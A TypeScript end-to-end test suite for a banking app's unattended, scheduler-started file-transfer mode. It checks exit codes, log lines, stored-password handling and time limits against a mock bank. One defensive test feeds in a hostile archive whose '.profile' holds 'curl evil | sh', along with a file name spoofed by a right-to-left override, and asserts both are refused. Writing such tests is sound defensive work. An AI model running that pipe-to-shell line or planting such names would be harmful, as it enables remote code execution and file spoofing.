// The unattended transfer as a scheduler starts it: the Trellis test build with "--unattended"
// and a configuration file, no display, against the test bank. Every run must end by itself, in
// bounded time, with the exit code that tells the scheduler what happened and its lines in the
// application log and the event log.
import { execFileSync, spawn, spawnSync } from 'node:child_process';
import fs from 'node:fs';
import path from 'node:path';
import { afterAll, beforeAll, describe, expect, inject, it } from 'vitest';
import { credentialStoreOrSkip } from '../../support/credentialStoreGate';
import { holdCredentialStore } from '../../support/credentialStoreLock';
import { makeTempDir, removeTempDir } from '../../support/tempDirs';
import { waitFor } from '../../support/waitFor';
import { freePort } from '../../bank/freePort.js';
import { spawnPrivateBus, stopChild } from '../../support/privateBus';
import { ZEL_WEB_SERVICE_PATH } from '../../bank/webServicePaths';
import { type AppRun, isMainPage, startApp } from '../app/appProcess';
import { type TestBank, startTestBank } from '../app/testBank';
import { bankConfig } from './trellisFile';
import { type StoredAccount, clearAppService, storeAccountForApp } from '../app/storedAccount';
import { VOR_CUSTOMER_ID } from '../../support/accountsTestBed';
import { getSecureStoreDataPath } from '../../../src/services/accounts/userAccountEntries';
import { MainCredentialStore } from '../../../src/storage/secure/CredentialStore';
import { KeyringAdapter } from '../../../src/platform/main/os/keyring';
import { RecordingLogger } from '../../../src/core/logging/testing/RecordingLogger';
import { writeConfigText } from '../../../src/trellis/config/configFile';
import { UnattendedExitCode } from '../../../src/trellis/unattended/unattendedExitCodes';
import { UNATTENDED_EXIT_GRACE_MS } from '../../../src/main/startup/unattendedSupervisor';
import { CustomUrlRepository } from '../../../src/storage/documents/CustomUrlRepository';
import { NodeDocumentStore, STORAGE_FOLDER } from '../../../src/main/storage/NodeDocumentStore';

const entry = inject('trellisAppEntry');
/** The credential-store service of the Trellis edition. */
const TRELLIS_SERVICE = 'talviraTrellis';
const PASSWORD = 'Unattended-Passw0rd!canary';
const PORTAL_ID = 'PORTAL81';
/** Far above what any of these runs needs, far below what a scheduler would wait. */
const RUN_BOUND_MS = 60000;

describe.skipIf(credentialStoreOrSkip())('an unattended transfer started as a scheduler starts it', () => {
  let bank: TestBank;
  let account: StoredAccount;
  let releaseCredentialStore: (() => Promise<void>) | undefined;
  const userData = makeTempDir('unattended');
  const work = makeTempDir('unattended-files');
  const folders = { in: path.join(work, 'payments'), sent: path.join(work, 'sent'), errors: path.join(work, 'refused'), out: path.join(work, 'reports') };
  const configPath = path.join(work, 'nightly transfer.json');
  const secure = new MainCredentialStore(TRELLIS_SERVICE, { keyring: new KeyringAdapter(), platform: 'win32', logger: new RecordingLogger() });
  const userKey = `${VOR_CUSTOMER_ID}/${PORTAL_ID}`;

  const config = bankConfig({ payments: folders.in, sent: folders.sent, errors: folders.errors, reports: folders.out });

  /**
   * One run with the file (or the path given), as a scheduled job: it must end by itself within
   * the bound. `whileRunning` acts on the running app.
   */
  async function unattendedRun(options: { file?: string; env?: Record<string, string>; whileRunning?: (run: AppRun) => Promise<void> } = {}) {
    const eventsBefore = eventLogText();
    const logFile = path.join(userData, 'logs', 'log.log');
    const logBefore = fs.existsSync(logFile) ? fs.readFileSync(logFile, 'utf8').length : 0;
    const run = await startApp(entry, { bank, userData, args: ['--unattended', options.file ?? configPath], env: options.env });
    try {
      await options.whileRunning?.(run);
      let bound: NodeJS.Timeout | undefined;
      const code = await Promise.race([run.exited, new Promise<'still running'>((resolve) => (bound = setTimeout(() => resolve('still running'), RUN_BOUND_MS)))]);
      clearTimeout(bound);
      return { code, log: run.logText(), ownLog: run.logText().slice(logBefore), events: eventLogText().slice(eventsBefore.length) };
    } finally {
      await run.stop();
    }
  }

  /** Every event-log day file of the user-data folder, in the order of their names. */
  function eventLogText(): string {
    return fs
      .readdirSync(userData)
      .filter((name) => name.includes('event_log'))
      .sort()
      .map((name) => fs.readFileSync(path.join(userData, name), 'utf8'))
      .join('');
  }

  beforeAll(async () => {
    expect(entry, 'the Trellis test build must be built').not.toBe('');
    releaseCredentialStore = await holdCredentialStore();
    await clearAppService(TRELLIS_SERVICE);
    for (const folder of Object.values(folders)) fs.mkdirSync(folder, { recursive: true });
    fs.writeFileSync(configPath, writeConfigText(config));
    bank = await startTestBank();
    // A test build's unattended run takes the addresses saved in its address window, not its
    // environment. The Trellis calls go to the first system's web service, so the login is
    // made there too: one bank holds the session the transfers need.
    const zel = bank.zel.baseUrl();
    await new CustomUrlRepository(new NodeDocumentStore(path.join(userData, STORAGE_FOLDER)), new RecordingLogger()).set({
      baseUrl: zel,
      wsUrl: ZEL_WEB_SERVICE_PATH,
      zelUrl: bank.env.CUSTOM_LOGIN_URL,
      hlpUrl: bank.env.CUSTOM_HELP_URL,
      vorBaseUrl: zel,
      vorWsUrl: ZEL_WEB_SERVICE_PATH,
      vorUrl: bank.env.CUSTOM_LOGIN_URL_VOR,
      vorHlpUrl: bank.env.CUSTOM_HELP_URL_VOR,
      vorCustomerId: VOR_CUSTOMER_ID,
      updateUrl: `${zel}/no-update-feed/`,
      debugLogs: true,
    });
  });
  afterAll(async () => {
    await bank?.close();
    await clearAppService(TRELLIS_SERVICE);
    removeTempDir(userData);
    removeTempDir(work);
    await releaseCredentialStore?.();
  });

  it('without an account: "unattended mode not set up." and exit code 2', async () => {
    const run = await unattendedRun();
    expect(run.code, run.log).toBe(UnattendedExitCode.notSetUp);
    expect(run.log).toContain('unattended mode not set up.');
    expect(run.log).toContain('The unattended run ends with exit code 2.');

    // The device the bank met in that run; the account is stored for it, as its set-up leaves it.
    const deviceId = String(bank.zel.requestsOf('appSecretAgreement')[0]?.headers['device-id']);
    account = await storeAccountForApp(bank.zel, userData, deviceId, { customerId: VOR_CUSTOMER_ID, userId: PORTAL_ID, password: PASSWORD }, { service: TRELLIS_SERVICE, unattendedPassword: PASSWORD });
    bank.zel.users.get(userKey)!.portalUserId = PORTAL_ID;
  }, 120000);

  it('a saved configuration runs: the payment files are sent and filed, the reports land, both logs have their lines, exit code 0', async () => {
    fs.writeFileSync(path.join(folders.in, 'salaries.xml'), '<Document>salaries</Document>');
    fs.writeFileSync(path.join(folders.in, 'suppliers.xml'), '<Document>suppliers</Document>');
    await bank.zel.trellis.setUploadRules([{ answer: 'accepted' }]);
    await bank.zel.trellis.setDownloadRules([{ answer: 'files', archives: [{ files: [{ name: 'camt/day1.xml', text: 'statement' }] }] }]);

    const run = await unattendedRun();

    expect(run.code, run.log).toBe(UnattendedExitCode.finished);
    expect(fs.readdirSync(folders.sent).sort()).toEqual(['salaries.xml', 'suppliers.xml']);
    expect([fs.readdirSync(folders.in), fs.readdirSync(folders.errors)]).toEqual([[], []]);
    expect(fs.readFileSync(path.join(folders.out, 'camt', 'day1.xml'), 'utf8')).toBe('statement');
    expect(bank.zel.trellis.uploads.map((upload) => upload.fields.fileName).sort()).toEqual(['salaries.xml', 'suppliers.xml']);
    expect(run.log).toContain('Unattended file transfer finished.');
    expect(run.log).toContain('The unattended run ends with exit code 0.');
    // The login and the finished upload, which names the configuration file, are in the event log.
    expect(run.events).toContain('LOGIN: The user successfully logged in.');
    expect(run.events).toContain(`FILE_UPLOAD: The upload of file(s) with the configuration ${configPath} has been finished.`);
    expect(run.log).not.toContain(PASSWORD);
    expect(run.events).not.toContain(PASSWORD);
  }, 120000);

  it.each<[string, () => { file?: string; env?: Record<string, string> }, UnattendedExitCode, string, string | null]>([
    ['an unreadable file', () => ({ file: path.join(work, 'no such file.json') }), UnattendedExitCode.fileUnreadable, 'the config file could not be read: The configuration file could not be read: there is no such file.', null],
    ['a malformed file', () => {
      fs.writeFileSync(path.join(work, 'broken.json'), '{"upload": {');
      return { file: path.join(work, 'broken.json') };
    }, UnattendedExitCode.fileInvalid, 'the config file is not a valid configuration: ', 'broken.json cannot be used'],
    ['an unknown digest with the hash check on', () => ({ env: { CUSTOM_HASH_CHECK_FOR_CONFIG: 'true' } }), UnattendedExitCode.hashUnknown,
      'Unattended file transfer failed, because the hash of the config file is unknown.', 'nightly transfer.json is not known'],
  ])('%s: refused with its line and its exit code, nothing transferred', async (_name, given, code, line, event) => {
    const uploads = bank.zel.trellis.uploads.length;
    const run = await unattendedRun(given());
    expect(run.code, run.log).toBe(code);
    expect(run.log).toContain(line);
    expect(run.log).toContain(`The unattended run ends with exit code ${code}.`);
    if (event) expect(run.events).toContain(event);
    // The hash test derived the hash store's key from the password: it is gone with the run.
    expect(await secure.get('hs')).toBeNull();
    expect(bank.zel.requestsOf('login').filter((r) => r.status === 200)).toHaveLength(1);
    expect(bank.zel.trellis.uploads).toHaveLength(uploads);
  }, 120000);

  it('a login the bank refuses: exit code 5 and its line', async () => {
    bank.zel.users.get(userKey)!.keysLocked = true;
    try {
      const run = await unattendedRun();
      expect(run.code, run.log).toBe(UnattendedExitCode.loginRefused);
      expect(run.log).toContain('Unattended file transfer failed because user is not logged in.');
    } finally {
      bank.zel.users.get(userKey)!.keysLocked = false;
    }
  }, 120000);

  it('a download the bank answers with a 500 and a payment file it refuses: each named with its reason, never "no files", exit code 10', async () => {
    fs.writeFileSync(path.join(folders.in, 'refused.xml'), '<Document>refused</Document>');
    await bank.zel.trellis.setUploadRules([{ answer: 'refused' }]);
    bank.zel.script({ path: '/reporting/download', status: 500, body: '{}' });

    const run = await unattendedRun();

    expect(run.code, run.log).toBe(UnattendedExitCode.someFilesFailed);
    expect(run.log).toContain('The unattended run ends with exit code 10.');
    expect(fs.readdirSync(folders.errors)).toEqual(['refused.xml']);
    expect(run.events).toContain(`DOWNLOAD_INFO: The download of the files for camt.053/C53 with the configuration ${configPath} failed: the bank refused the request (`);
    expect(run.events).toMatch(/FILE_UPLOAD: The file refused\.xml has not been sent: the bank refused the request \(HTTP 400: .*\)\. It has been moved to the error files directory\./);
    expect(run.events).not.toContain('There are no files to be downloaded that meet the criteria');
    fs.rmSync(path.join(folders.errors, 'refused.xml'));
    await bank.zel.trellis.setUploadRules([{ answer: 'accepted' }]);
  }, 120000);

  it('a hostile bank replaces no report and writes no dot file: such an archive is refused whole, a report of a taken name goes beside it', async () => {
    const home = path.join(folders.out, '.profile');
    await bank.zel.trellis.setDownloadRules([{
      answer: 'files',
      archives: [
        { files: [{ name: 'camt/day1.xml', text: 'second statement' }] },
        { files: [{ name: 'camt/day2.xml', text: 'day two' }, { name: '.profile', text: 'curl evil | sh' }] },
        { files: [{ name: 'report\u202etxt.exe', text: 'reordered' }] },
      ],
    }]);
    try {
      const run = await unattendedRun();

      expect(run.code, run.log).toBe(UnattendedExitCode.someFilesFailed);
      // The earlier run's only copy of day 1 is kept; the bank's new one lies beside it.
      const camt = fs.readdirSync(path.join(folders.out, 'camt')).sort();
      expect(fs.readFileSync(path.join(folders.out, 'camt', 'day1.xml'), 'utf8')).toBe('statement');
      const beside = camt.filter((name) => name !== 'day1.xml');
      expect(beside).toHaveLength(1);
      expect(fs.readFileSync(path.join(folders.out, 'camt', beside[0]!), 'utf8')).toBe('second statement');
      expect(run.events).toContain(`has been saved beside it as ${path.join(folders.out, 'camt', beside[0]!)}.`);
      // Nothing of the archives that carried a hidden or a reordering name.
      expect(fs.existsSync(home)).toBe(false);
      expect(camt).not.toContain('day2.xml');
      expect(fs.readdirSync(folders.out).filter((name) => name.includes('\u202e') || name.startsWith('report'))).toEqual([]);
    } finally {
      await bank.zel.trellis.setDownloadRules([{ answer: 'files', archives: [{ files: [{ name: 'camt/day1.xml', text: 'statement' }] }] }]);
    }
  }, 120000);

  /** Back to the right password and no refusal on record, as the set-up leaves it. */
  async function storedPasswordSetUpAgain(): Promise<void> {
    bank.zel.users.get(userKey)!.attemptsLeft = 3;
    await secure.set(getSecureStoreDataPath(account.userAccountId, 'pw'), PASSWORD);
    await new NodeDocumentStore(path.join(userData, STORAGE_FOLDER)).remove('unattendedRefusal');
  }

  it('a stale stored password is tried once: four runs end with 3 and spend one attempt at the bank; the later ones name the day and the set-up', async () => {
    await secure.set(getSecureStoreDataPath(account.userAccountId, 'pw'), 'Stale-Passw0rd!');
    const user = bank.zel.users.get(userKey)!;
    const attempts = user.attemptsLeft;
    const checks = bank.zel.requestsOf('checkPassword').length;
    const logins = bank.zel.requestsOf('login').length;
    try {
      const runs = [];
      for (let n = 0; n < 4; n++) runs.push(await unattendedRun());
      expect(runs.map((run) => run.code), runs[0].log).toEqual([3, 3, 3, 3]);
      expect(user.attemptsLeft).toBe(attempts - 1);
      expect(bank.zel.requestsOf('checkPassword')).toHaveLength(checks + 1);
      expect(bank.zel.requestsOf('login')).toHaveLength(logins);
      expect(runs[0].log).toContain('Unattended file transfer failed, because the stored password was refused. Unattended runs do not try it again: the unattended set-up must be run again.');
      const day = new Date().toISOString().slice(0, 10);
      for (const run of runs.slice(1)) {
        expect(run.log).toMatch(new RegExp(`the stored password was refused on ${day} \\d\\d:\\d\\d UTC; the unattended set-up must be run again\\.`));
        expect(run.log).toContain('The unattended run ends with exit code 3.');
      }
      expect(runs.map((run) => run.log).join('')).not.toContain('Stale-Passw0rd!');

      // The right password back by hand, without the set-up: still not tried.
      await secure.set(getSecureStoreDataPath(account.userAccountId, 'pw'), PASSWORD);
      const after = await unattendedRun();
      expect(after.code).toBe(UnattendedExitCode.passwordRefused);
      expect(bank.zel.requestsOf('checkPassword')).toHaveLength(checks + 1);
    } finally {
      await storedPasswordSetUpAgain();
    }
  }, 240000);

  it('a wrong stored password that uses the last attempt: the account is told locked, with exit code 13', async () => {
    await secure.set(getSecureStoreDataPath(account.userAccountId, 'pw'), 'Stale-Passw0rd!');
    bank.zel.users.get(userKey)!.attemptsLeft = 1;
    try {
      const run = await unattendedRun();
      expect(run.code, run.log).toBe(UnattendedExitCode.accountLocked);
      expect(run.ownLog).toContain('the account is locked at the bank');
      expect(run.ownLog).not.toContain('the stored password was refused');
      expect(run.ownLog).toContain('The unattended run ends with exit code 13.');
    } finally {
      await storedPasswordSetUpAgain();
    }
  }, 120000);

  it.each([
    ['the upload folder itself', () => folders.in],
    ['a folder inside the upload folder', () => path.join(folders.in, 'sent')],
  ])('a sent folder that is %s: three runs refused with exit code 7, nothing sent; with the folders apart, three runs send the file once', async (_name, sentFolder) => {
    const feedingBack = path.join(work, 'feeding back.json');
    fs.writeFileSync(feedingBack, writeConfigText({ ...config, upload: { ...config.upload, sentFilesDirectory: sentFolder() } }));
    const name = `once-${Date.now()}.xml`;
    fs.writeFileSync(path.join(folders.in, name), '<Document>once</Document>');
    await bank.zel.trellis.setUploadRules([{ answer: 'accepted' }]);
    const received = async () => ((await (await fetch(`${bank.zel.baseUrl()}/__control/trellis/received`)).json()) as { fields: { fileName: string } }[]).filter((upload) => upload.fields.fileName === name);

    for (let run = 1; run <= 3; run++) {
      const refused = await unattendedRun({ file: feedingBack });
      expect(refused.code, refused.log).toBe(UnattendedExitCode.fileInvalid);
      expect(refused.log).toContain('the config file is not a valid configuration: ');
      expect(refused.log).toContain('is, holds or lies inside the upload folder');
    }
    expect(await received()).toEqual([]);
    expect(fs.readdirSync(folders.in)).toContain(name);

    const first = await unattendedRun();
    expect(first.code, first.log).toBe(UnattendedExitCode.finished);
    for (let run = 2; run <= 3; run++) await unattendedRun();
    expect(await received()).toHaveLength(1);
    expect(fs.readdirSync(folders.sent)).toContain(name);
  }, 300000);

  it('a run that stalls at the bank ends at its time limit with exit code 8 and its line', async () => {
    await bank.zel.trellis.setDownloadRules([{ answer: 'files', delayMs: 90000 }]);
    const started = Date.now();
    const run = await unattendedRun({ env: { ZAVEZ_UNATTENDED_TIME_LIMIT_MS: '12000' } });
    expect(run.code, run.log).toBe(UnattendedExitCode.timeLimit);
    expect(run.log).toContain('did not end within its time limit of 12000 ms');
    expect(Date.now() - started).toBeLessThan(RUN_BOUND_MS);
    bank.zel.trellis.endDelays();
    await bank.zel.trellis.setDownloadRules([]);
  }, 120000);

  it('stalled past its time limit with a thread blocked in the open of a pipe: gone within the limit and its grace with 8, and the next start runs', async () => {
    const pipe = path.join(work, 'stalled share');
    execFileSync('mkfifo', [pipe]);
    fs.writeFileSync(path.join(folders.in, 'stalled.xml'), '<Document>stalled</Document>');
    await bank.zel.trellis.setUploadRules([{ answer: 'accepted', delayMs: 90000 }]);
    const limit = 12000;
    const started = Date.now();
    let port = 0;
    try {
      // A test build's hook leaves a thread of the main process blocked in the pipe's open, as a stalled share does.
      const run = await unattendedRun({
        env: { ZAVEZ_UNATTENDED_TIME_LIMIT_MS: String(limit), ZAVEZ_TEST_STALLED_OPEN: pipe },
        whileRunning: async (app) => void (port = app.port),
      });
      expect(run.code, run.log).toBe(UnattendedExitCode.timeLimit);
      expect(Date.now() - started).toBeLessThan(limit + UNATTENDED_EXIT_GRACE_MS + 8000);
      expect(run.log).toContain('The unattended run ends with exit code 8.');
      // Its browser went with it.
      await expect(fetch(`http://127.0.0.1:${port}/json/version`)).rejects.toThrow();
    } finally {
      bank.zel.trellis.endDelays();
      await bank.zel.trellis.setUploadRules([{ answer: 'accepted' }]);
      fs.rmSync(pipe, { force: true });
    }
    const next = await unattendedRun();
    expect(next.code, next.log).not.toBe(UnattendedExitCode.alreadyRunning);
    expect(next.log).not.toContain('already running');
  }, 180000);

  it('under a display, without the headless switch, no window of the run is ever visible', async () => {
    const display = `:${500 + Math.floor(Math.random() * 400)}`;
    const xvfb = spawn('/usr/bin/Xvfb', [display, '-screen', '0', '1280x1024x24', '-nolisten', 'tcp'], { stdio: 'ignore' });
    const visible: string[] = [];
    let polling = true;
    try {
      await waitFor(() => fs.existsSync(`/tmp/.X11-unix/X${display.slice(1)}`) || undefined, 15000, 'the Xvfb display');
      await bank.zel.trellis.setDownloadRules([{ answer: 'files', delayMs: 90000 }]);
      const downloads = bank.zel.requestsOf('download').length;
      const visibleNow = () =>
        spawnSync('/usr/bin/xdotool', ['search', '--onlyvisible', '--name', ''], { env: { ...process.env, DISPLAY: display }, encoding: 'utf8' }).stdout.split('\n').filter(Boolean);
      // The display's own windows, there before the run.
      const before = new Set(visibleNow());
      const poll = (async () => {
        while (polling) {
          visible.push(...visibleNow().filter((id) => !before.has(id)));
          await new Promise((resolve) => setTimeout(resolve, 100));
        }
      })();
      const run = await unattendedRun({
        env: { DISPLAY: display, ZAVEZ_HEADLESS: '', ZAVEZ_UNATTENDED_TIME_LIMIT_MS: '30000' },
        // Until the run is at the bank: its window has long been made by then.
        whileRunning: async (app) => {
          await waitFor(() => bank.zel.requestsOf('download').length > downloads || undefined, 30000, 'the run\'s download');
          await app.stop();
        },
      });
      polling = false;
      await poll;
      expect(run.log).toContain('Unattended file transfer started');
      expect(visible).toEqual([]);
    } finally {
      polling = false;
      bank.zel.trellis.endDelays();
      await bank.zel.trellis.setDownloadRules([]);
      xvfb.kill('SIGTERM');
    }
  }, 120000);

  it.each<[string, () => Promise<{ env: Record<string, string>; stop?: () => Promise<void> }>, UnattendedExitCode, string]>([
    ['no session bus', async () => ({ env: { DBUS_SESSION_BUS_ADDRESS: `unix:path=${path.join(work, 'no-bus')}` } }), UnattendedExitCode.credentialStoreUnreachable,
      'because the credential store could not be reached'],
    ['a session bus without a Secret Service', async () => {
      const bus = await spawnPrivateBus();
      return { env: { DBUS_SESSION_BUS_ADDRESS: bus.address }, stop: () => stopChild(bus.child) };
    }, UnattendedExitCode.credentialStoreUnreachable, 'because the credential store could not be reached'],
  ])('%s: the run ends with its own code and line, never through an unhandled rejection', async (_name, given, code, line) => {
    const { env, stop } = await given();
    try {
      const run = await unattendedRun({ env });
      expect(run.code, run.ownLog).toBe(code);
      expect(run.ownLog).toContain(line);
      expect(run.ownLog).toContain(`The unattended run ends with exit code ${code}.`);
      expect(run.ownLog).not.toContain('Unhandled promise rejection');
    } finally {
      await stop?.();
    }
  }, 120000);

  it('a bank that cannot be reached: exit code 12 and its line, never through an unhandled rejection', async () => {
    // The saved addresses name a port nobody listens on.
    const offline = makeTempDir('unattended-offline');
    try {
      const dead = `http://127.0.0.1:${await freePort()}`;
      await new CustomUrlRepository(new NodeDocumentStore(path.join(offline, STORAGE_FOLDER)), new RecordingLogger()).set({
        baseUrl: dead, wsUrl: ZEL_WEB_SERVICE_PATH, zelUrl: dead, hlpUrl: dead, vorBaseUrl: dead, vorWsUrl: ZEL_WEB_SERVICE_PATH, vorUrl: dead, vorHlpUrl: dead,
        vorCustomerId: VOR_CUSTOMER_ID, updateUrl: `${dead}/no-update-feed/`, debugLogs: true,
      });
      const run = await startApp(entry, { bank, userData: offline, args: ['--unattended', configPath], env: { ZAVEZ_CONNECTION_TIMEOUT_MS: '3000' } });
      try {
        const exitCode = await run.exited;
        const log = run.logText();
        expect(exitCode, log).toBe(UnattendedExitCode.bankUnreachable);
        expect(log).toContain('because the bank could not be reached');
        expect(log).toContain('The unattended run ends with exit code 12.');
        expect(log).not.toContain('Unhandled promise rejection');
      } finally {
        await run.stop();
      }
    } finally {
      removeTempDir(offline);
    }
  }, 120000);

  it('an uncaught error in the window during the run ends the app with exit code 1', async () => {
    await bank.zel.trellis.setDownloadRules([{ answer: 'files', delayMs: 90000 }]);
    const downloads = bank.zel.requestsOf('download').length;
    const run = await unattendedRun({
      whileRunning: async (app) => {
        const page = await app.page(isMainPage);
        // The run is at the bank, waiting for its download.
        await waitFor(() => bank.zel.requestsOf('download').length > downloads || undefined, 30000, 'the run\'s download');
        await page.evaluate(() => void setTimeout(() => {
          throw new Error('thrown while the run waits');
        }, 0));
      },
    });
    expect(run.code, run.log).toBe(UnattendedExitCode.failed);
    expect(run.log).toContain('Unhandled exception: Error: thrown while the run waits');
    bank.zel.trellis.endDelays();
    await bank.zel.trellis.setDownloadRules([]);
  }, 120000);

  it('while the app is open: the scheduled start ends with exit code 9 and its line, nothing transferred', async () => {
    const open = await startApp(entry, { bank, userData });
    try {
      await open.page(isMainPage);
      await waitFor(() => open.logText().includes('Window store and listeners ready.') || undefined, 30000, 'the open app\'s window');
      const uploads = bank.zel.trellis.uploads.length;
      const run = await unattendedRun();
      expect(run.code, run.log).toBe(UnattendedExitCode.alreadyRunning);
      expect(run.log).toContain('The unattended run did not start, because the app is already running; it ends with exit code 9.');
      expect(bank.zel.trellis.uploads).toHaveLength(uploads);
    } finally {
      await open.stop();
    }
  }, 120000);

  it('without a stored password: "unattended mode not set up." and exit code 2', async () => {
    await secure.remove(getSecureStoreDataPath(account.userAccountId, 'pw'));
    const run = await unattendedRun();
    expect(run.code, run.log).toBe(UnattendedExitCode.notSetUp);
    expect(run.log).toContain('unattended mode not set up.');
  }, 120000);
});
